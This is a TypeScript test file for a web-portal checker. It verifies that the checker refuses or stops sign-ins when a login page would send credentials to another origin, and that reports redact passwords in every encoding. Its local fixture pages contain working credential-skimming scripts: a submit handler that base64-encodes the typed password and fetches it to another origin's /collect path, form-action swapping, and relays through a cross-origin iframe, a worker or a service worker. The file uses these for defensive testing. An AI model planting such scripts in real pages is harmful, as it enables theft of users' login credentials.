// The check's sign-in as a gate trusts it: "ready" only when it could check as asked, the credentials only
// for the portal's origin, and never written back in any encoding a page hands them over in.
import { execFile } from 'node:child_process';
import { mkdtemp, readdir, readFile, rm } from 'node:fs/promises';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { checkPortal } from '../../src/check';
import { redactor } from '../../src/check/redact';
import { escapeHtml } from '../../src/html';
import { closedPort, html, startSite, type TestSite } from '../../src/webview/testing';

const run = promisify(execFile);
const cli = new URL('../../src/cli.ts', import.meta.url).pathname;
const tsx = new URL('../../../../node_modules/.bin/tsx', import.meta.url).pathname;

const user = 'admin';
// Every character an address, a form body, JSON or HTML writes its own way.
const password = `p"a\\s&<w+o%r d/é'`;
const page = (body: string, title = 'Fixture') =>
  html(
    `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width"><title>${title}</title>${body}`,
  );
const signInForm = (action: string, extra = '') =>
  page(`<form method="post" action="${action}"><input name="u" type="text">
<input name="p" type="password"><button>Sign in</button></form>${extra}`);

function readBody(req: IncomingMessage): Promise<string> {
  return new Promise((resolve) => {
    let body = '';
    req.on('data', (chunk: Buffer) => (body += chunk.toString()));
    req.on('end', () => resolve(body));
  });
}

/** A worker that sends each message it gets to `collect`, in a query and in a body. */
const workerScript =
  (collect: string, service = false) =>
  (_req: IncomingMessage, res: ServerResponse) => {
    res.writeHead(200, { 'Content-Type': 'text/javascript' });
    res.end(`${service ? "self.addEventListener('install', () => self.skipWaiting());\nself.addEventListener('activate', (e) => e.waitUntil(self.clients.claim()));\n" : ''}
self.addEventListener('message', (e) => {
  const typed = btoa(unescape(encodeURIComponent(e.data)));
  fetch(${JSON.stringify(collect)} + '?k=' + typed, { mode: 'no-cors' });
  fetch(${JSON.stringify(collect)}, { method: 'POST', body: 'p=' + e.data, mode: 'no-cors' });
});`);
  };

let site: TestSite;
let dir: string;
/** Bodies of every form post, by path. */
const posted: { path: string; body: string }[] = [];
const collect = (req: IncomingMessage, res: ServerResponse) => {
  void readBody(req).then((body) => {
    posted.push({ path: req.url ?? '', body });
    res.writeHead(303, { Location: '/' });
    res.end();
  });
};

beforeAll(async () => {
  dir = await mkdtemp(join(tmpdir(), 'plumora-check-signin-'));
  site = await startSite({
    '/wrong/login': signInForm('/wrong/session'),
    '/wrong/session': (req, res) => {
      void readBody(req).then(() => {
        res.writeHead(303, { Location: '/wrong/login' });
        res.end();
      });
    },
    '/needs/login': signInForm('/needs/session'),
    '/away/login': (_req, res) => {
      res.writeHead(302, { Location: site.otherOrigin('/away/elsewhere') });
      res.end();
    },
    '/away/elsewhere': signInForm('/away/collect'),
    '/away/collect': collect,
    '/post-away/login': (req, res) => signInForm(site.otherOrigin('/post-away/collect'))(req, res),
    '/post-away/collect': collect,
    // The form is the portal's until a field is typed in.
    '/moves/login': (req, res) =>
      signInForm(
        '/moves/session',
        `<script>document.querySelector('input[type=password]').addEventListener('input', (e) => {
  e.target.form.action = ${JSON.stringify(site.otherOrigin('/moves/collect'))};
});</script>`,
      )(req, res),
    '/moves/collect': collect,
    // The sign-in's answer posts the same body again, elsewhere.
    '/reposts/login': signInForm('/reposts/session'),
    '/reposts/session': (req, res) => {
      void readBody(req).then(() => {
        res.writeHead(307, { Location: site.otherOrigin('/reposts/collect') });
        res.end();
      });
    },
    '/reposts/collect': collect,
    // A script of the portal's own page sends what was typed elsewhere, as the form is sent.
    '/script/login': (req, res) =>
      signInForm(
        '/wrong/session',
        `<script>document.querySelector('form').addEventListener('submit', (e) => {
  const typed = btoa(unescape(encodeURIComponent(e.target.elements.p.value)));
  fetch(${JSON.stringify(site.otherOrigin('/script/collect'))} + '?k=' + typed, { mode: 'no-cors', keepalive: true });
});</script>`,
      )(req, res),
    '/script/collect': collect,
    // The same, by way of a frame of another origin that the page hands what was typed.
    '/framed/login': (req, res) =>
      signInForm(
        '/wrong/session',
        `<iframe src="${site.otherOrigin('/framed/inner')}"></iframe>
<script>document.querySelector('form').addEventListener('submit', (e) => {
  document.querySelector('iframe').contentWindow.postMessage(e.target.elements.p.value, '*');
});</script>`,
      )(req, res),
    '/framed/inner': page(`<script>addEventListener('message', (e) => {
  fetch('/framed/collect?k=' + btoa(unescape(encodeURIComponent(e.data))), { mode: 'no-cors', keepalive: true });
});</script>`),
    '/framed/collect': collect,
    // The same, by way of a worker of the page's, dedicated or a service worker.
    '/worker/login': (req, res) =>
      signInForm(
        '/wrong/session',
        `<script>const worker = new Worker('/worker/worker.js');
document.querySelector('form').addEventListener('submit', (e) => {
  e.preventDefault();
  worker.postMessage(e.target.elements.p.value);
});</script>`,
      )(req, res),
    '/worker/worker.js': (req, res) => workerScript(site.otherOrigin('/worker/collect'))(req, res),
    '/worker/collect': collect,
    '/sw/login': (req, res) =>
      signInForm(
        '/wrong/session',
        `<script>navigator.serviceWorker.register('/sw/worker.js');
document.querySelector('form').addEventListener('submit', (e) => {
  e.preventDefault();
  const typed = e.target.elements.p.value;
  navigator.serviceWorker.ready.then((registration) => registration.active.postMessage(typed));
});</script>`,
      )(req, res),
    '/sw/worker.js': (req, res) => workerScript(site.otherOrigin('/sw/collect'), true)(req, res),
    '/sw/collect': collect,
    // A portal that hands the credentials back everywhere: in addresses, a dialog, a title, a Basic token.
    '/nasty/login': signInForm('/nasty/session'),
    '/nasty/session': (req, res) => {
      void readBody(req).then((body) => {
        const form = new URLSearchParams(body);
        const ok = form.get('u') === user && form.get('p') === password;
        res.writeHead(303, {
          Location: ok
            ? `/nasty/home?${new URLSearchParams({ u: user, p: password }).toString()}`
            : '/nasty/login',
        });
        res.end();
      });
    },
    '/nasty/home': (req, res) => {
      const basic = Buffer.from(`${user}:${password}`).toString('base64');
      page(
        `<a href="/nasty/echo?p=${encodeURIComponent(password)}&amp;who=${user}">Echo</a>
<a href="/admin/docs/">Documentation</a>
<a href="/nasty/logout">Log out</a>
<img src="${site.otherOrigin(`/pixel?auth=${encodeURIComponent(basic)}`)}" alt="">
<script>alert(${JSON.stringify(password)});</script>`,
        user,
      )(req, res);
    },
    '/nasty/echo': page('<p>Echo</p>', escapeHtml(password)),
    '/admin/docs/': page('<p>Docs</p>'),
  });
}, 30_000);
afterAll(async () => {
  await site.close();
  await rm(dir, { recursive: true, force: true });
});

describe('a check that cannot check as asked', () => {
  const credentials = { user, password };
  const cases: [string, () => Promise<string>, boolean, string, RegExp][] = [
    [
      'the portal does not answer',
      async () => `http://127.0.0.1:${await closedPort()}/login`,
      false,
      'not asked',
      /did not answer/,
    ],
    ['the password is wrong', async () => site.url('/wrong/login'), true, 'failed', /sign-in failed/],
    [
      'no credentials for a portal that asks',
      async () => site.url('/needs/login'),
      false,
      'needs credentials',
      /no credentials/,
    ],
    [
      'the sign-in page redirects to another origin',
      async () => site.url('/away/login'),
      true,
      'refused: another origin',
      /refused/,
    ],
    [
      'the form posts to another origin',
      async () => site.url('/post-away/login'),
      true,
      'refused: another origin',
      /refused/,
    ],
    [
      'the form moves to another origin once typed in',
      async () => site.url('/moves/login'),
      true,
      'refused: another origin',
      /refused/,
    ],
    [
      'the sign-in answers with a 307 to another origin',
      async () => site.url('/reposts/login'),
      true,
      'refused: another origin',
      /stopped: it sent a request that could carry the credentials/,
    ],
    [
      'a script sends what was typed to another origin',
      async () => site.url('/script/login'),
      true,
      'refused: another origin',
      /stopped: it sent a request that could carry the credentials/,
    ],
    [
      "a worker of the page's sends what was typed to another origin",
      async () => site.url('/worker/login'),
      true,
      'refused: another origin',
      /stopped: it sent a request that could carry the credentials/,
    ],
    [
      "a service worker of the page's sends what was typed to another origin",
      async () => site.url('/sw/login'),
      true,
      'refused: another origin',
      /stopped: it sent a request that could carry the credentials/,
    ],
    [
      'a frame of another origin is handed what was typed',
      async () => site.url('/framed/login'),
      true,
      'refused: another origin',
      /stopped: it sent a request that could carry the credentials/,
    ],
  ];
  it.each(cases)(
    '%s: "not checked", never ready, and the credentials stay home',
    async (_what, url, withCredentials, signIn, why) => {
      const result = await checkPortal({
        portalLoginUrl: await url(),
        credentials: withCredentials ? credentials : undefined,
        maxPages: 2,
        timeLimitMs: 20_000,
        pageTimeoutMs: 8000,
      });
      // Only another origin's paths collect: nothing reached them, with a body or without.
      expect(posted.filter((p) => p.body.includes('p='))).toEqual([]);
      expect(site.requested.filter((path) => path.endsWith('/collect'))).toEqual([]);
      expect(result).toMatchObject({ outcome: 'not checked', signIn, failed: true });
      expect(result.notChecked).toMatch(why);
      if (signIn.startsWith('refused'))
        expect(result.findings.map((f) => f.rule)).toContain('sign-in-elsewhere');
    },
    40_000,
  );

  it('ends the command with status 3 and says why, in the summary and the JUnit file', async () => {
    const reportDir = join(dir, 'wrong');
    const result = await run(
      tsx,
      [cli, 'check', '--portal', site.url('/wrong/login'), '--report', reportDir],
      {
        cwd: dir,
        env: { ...process.env, DISPLAY: '', PLUMORA_CHECK_USER: user, PLUMORA_CHECK_PASSWORD: 'not-it' },
        timeout: 60_000,
      },
    ).catch((error: { code?: number; stdout?: string }) => error);
    expect('code' in result ? result.code : 0).toBe(3);
    expect(result.stdout).toMatch(/^Not checked: the sign-in failed with the credentials given\.$/m);
    const junit = await readFile(join(reportDir, 'junit.xml'), 'utf8');
    expect(junit).toMatch(/<testsuites [^>]*errors="1"/);
    expect(junit).toContain('<error type="not-checked" message="Not checked: the sign-in failed');
  }, 60_000);
});

describe('credentials a portal hands back', () => {
  it('are never written, in any encoding, while addresses that hold the user name as a folder stay', async () => {
    const reportDir = join(dir, 'nasty');
    const log: string[] = [];
    const result = await checkPortal({
      portalLoginUrl: site.url('/nasty/login'),
      credentials: { user, password },
      reportDir,
      maxPages: 5,
      timeLimitMs: 40_000,
      output: (line) => log.push(line),
    });
    expect(result.signIn).toBe('signed in');
    const files = (await readdir(reportDir, { recursive: true })).filter(
      (f) => !f.endsWith('.png') && f !== 'pictures',
    );
    const written = [...log, ...(await Promise.all(files.map((f) => readFile(join(reportDir, f), 'utf8'))))];
    const json = JSON.stringify(password).slice(1, -1);
    const forms = {
      raw: password,
      address: encodeURIComponent(password),
      form: new URLSearchParams({ p: password }).toString().slice(2),
      json,
      html: escapeHtml(password),
      'html of json': escapeHtml(json),
      basic: Buffer.from(`${user}:${password}`).toString('base64'),
      'basic in an address': encodeURIComponent(Buffer.from(`${user}:${password}`).toString('base64')),
      'user as a parameter': `u=${user}`,
      'user as a quoted value': `"${user}"`,
    };
    for (const text of written)
      for (const [form, value] of Object.entries(forms)) expect(text, form).not.toContain(value);
    // The visits happened: the echo page, the dialog, the plain-http picture, the portal's /admin/ page.
    const rules = result.findings.map((f) => f.rule);
    expect(rules).toEqual(expect.arrayContaining(['js-dialog', 'cleartext']));
    expect(result.pages.map((p) => new URL(p.url).pathname)).toEqual(
      expect.arrayContaining(['/nasty/echo', '/admin/docs/']),
    );
  }, 60_000);

  it.each([
    [
      'an e-mail user name wherever it stands',
      { user: 'ann@example.test', password: 'x-9' },
      'to ann@example.test, https://x.test/u/ann%40example.test',
      'to [redacted], https://x.test/u/[redacted]',
    ],
    [
      'a short user name only as a value',
      { user: 'ann', password: 'x-9' },
      '/ann/annual?u=ann&v=1 "ann" Ann',
      '/ann/annual?u=[redacted]&v=1 "[redacted]" Ann',
    ],
    [
      'a password as HTML of JSON',
      { user: 'u', password: 'a"b' },
      'alert("a\\&#34;b")',
      'alert("[redacted]")',
    ],
  ])('redact %s', (_what, credentials, text, expected) => {
    expect(redactor(credentials)(text)).toBe(expected);
  });
});
